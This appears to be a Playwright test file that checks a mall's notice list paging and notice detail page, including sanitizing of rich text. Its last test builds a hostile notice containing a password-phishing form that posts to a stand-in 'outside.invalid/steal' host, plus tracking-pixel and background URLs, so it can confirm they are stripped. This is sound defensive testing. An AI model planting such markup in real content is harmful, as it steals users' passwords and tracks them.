/*
 * Drives the notice list and the notice page in a browser, comparing the list with what the
 * service itself answers. The first three tests read the common demo mall; the last one takes a
 * mall of its own, publishes a notice there by the operator's command and stops that mall at the
 * end. Request listeners, response waiters and routes are set up before the navigation they watch,
 * since they see nothing that was sent earlier.
 */
import fs from 'node:fs'
import path from 'node:path'
import { api, expect, mallUrl, operator, ownMall, screen, test, titleOf } from './mall'
import { pullUp } from './paged'

test.describe('notices', () => {
  test('should list the shown notices five at a time until the end', async ({ page }) => {
    // Collects the page's own list requests for the check at the end. The api() call below does
    // not come from the page and adds nothing here.
    const asked: URLSearchParams[] = []
    page.on('request', (r) => {
      if (r.url().includes('/content/listNotice?')) asked.push(new URL(r.url()).searchParams)
    })
    const data = await api().data('listNotice', { pageNo: 0, pageSize: 50, showFlag: 1 })
    const total = data.totalElements
    expect(total).toBeGreaterThan(10)

    await page.goto(`${mallUrl()}/#notice`)
    const notices = screen(page, 'notice')
    await expect(titleOf(notices)).toHaveText('公告列表')
    const rows = notices.locator('.notice-row')
    await expect(rows).toHaveCount(5)
    const first = data.content[0]
    await expect(rows.first()).toContainText(first.noticeTitle)
    await expect(rows.first().locator('.notice-row__day')).toHaveText(
      `${first.currDate.slice(0, 4)}-${first.currDate.slice(4, 6)}-${first.currDate.slice(6, 8)}`,
    )
    await expect(rows.first()).toContainText(first.noticeAbstract)
    await expect(rows.first()).toContainText('查看详情')

    const pull = () => pullUp(page, notices)
    // With 12 notices the loop expects 10 and then 12 rows, and stops because 20 is not below 17.
    // The bound of total + 5 lets a last, shorter page in; the pull after the loop then finds
    // nothing new and brings up the end text.
    for (let shown = 10; shown < total + 5; shown += 5) {
      await pull()
      await expect(rows).toHaveCount(Math.min(shown, total))
    }
    await pull()
    await expect(notices.getByText('没有更多数据了')).toBeVisible()
    await expect(rows).toHaveCount(total)
    // The expected list takes its length from the requests seen, so their number is left open.
    // What is fixed is that the page numbers rise from 0 without a gap or a repeat.
    expect(asked.map((q) => [q.get('pageNo'), q.get('pageSize'), q.get('showFlag')])).toEqual(
      Array.from({ length: asked.length }, (_, i) => [String(i), '5', '1']),
    )
  })

  test('should open a notice with its title, and its pictures as one group in the preview', async ({ page }) => {
    await page.goto(`${mallUrl()}/#notice`)
    const row = screen(page, 'notice').locator('.notice-row').filter({ hasText: '春节期间配送安排' })
    await row.getByText('查看详情').click()
    const detail = screen(page, 'noticeDetail')
    await expect(titleOf(detail)).toHaveText('春节期间配送安排')
    await expect(detail.getByText('除夕至正月初六')).toBeVisible()
    await page.goBack()

    // A notice of the demo mall with two pictures.
    await page.goto(`${mallUrl()}/#noticeDetail?noticeId=6`)
    const pictures = screen(page, 'noticeDetail').locator('.rich-text img')
    await expect(pictures).toHaveCount(2)
    for (const picture of await pictures.all()) {
      await expect(picture).toHaveAttribute('src', new RegExp(`^${mallUrl()}/upload/`))
      // naturalWidth stays 0 until the picture has loaded, so it is polled; a broken upload would
      // pass the src check and fail here.
      await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)
    }
    await pictures.nth(1).click()
    const preview = page.getByRole('dialog')
    await expect(preview).toBeVisible()
    await expect(preview.getByText('2 / 2', { exact: true })).toBeVisible()
    await expect(preview.getByRole('img').first()).toHaveAttribute('src', (await pictures.first().getAttribute('src'))!)
  })

  test('should stay empty for a notice that is not shown', async ({ page }) => {
    const answered = page.waitForResponse((r) => r.url().includes('/content/getNotice?'))
    await page.goto(`${mallUrl()}/#noticeDetail?noticeId=999999`)
    expect((await (await answered).json()).data).toBeNull()
    const detail = screen(page, 'noticeDetail')
    await expect(detail).toBeVisible()
    await expect(detail.locator('.notice-detail__body')).toHaveCount(0)
    await expect(titleOf(detail)).toHaveText('')
  })

  test('should show a hostile notice without its form, style sheet or outside addresses', async ({ page }) => {
    const own = await ownMall()
    try {
      const content = path.join(own.dataDir, 'hostile.html')
      fs.writeFileSync(
        content,
        [
          '<p class="kept">春季新品到店</p>',
          '<form action="https://outside.invalid/steal"><input type="password" name="p" placeholder="请输入密码"><button>领取</button></form>',
          '<style>.kept{display:none}</style>',
          '<img src="https://outside.invalid/pixel.gif">',
          '<p style="background:url(https://outside.invalid/bg.gif)">背景</p>',
        ].join(''),
      )
      const id = /notice (\d+) published/.exec(operator(['notice-add', '春季新品', '到店通知', content], own.dataDir))![1]
      const outside: string[] = []
      // The route notes each outside request and aborts it, so the list stays empty only if the
      // page never tried one.
      await page.route('**://outside.invalid/**', (route) => {
        outside.push(route.request().url())
        return route.abort()
      })
      const opened = await page.goto(`${own.url}/#noticeDetail?noticeId=${id}`)
      expect(opened!.headers()['content-security-policy']).toContain("form-action 'self'")
      const body = screen(page, 'noticeDetail').locator('.rich-text')
      // This paragraph has the class that the notice's own style sheet hides, so seeing it proves
      // the sheet had no effect.
      await expect(body.getByText('春季新品到店')).toBeVisible()
      await expect(body.getByText('背景')).toBeVisible()
      await expect(body.locator('form, input, button, style, img')).toHaveCount(0)
      await expect(body.locator('[style]')).toHaveCount(0)
      expect(outside).toEqual([])
    } finally {
      await own.stop()
    }
  })
})
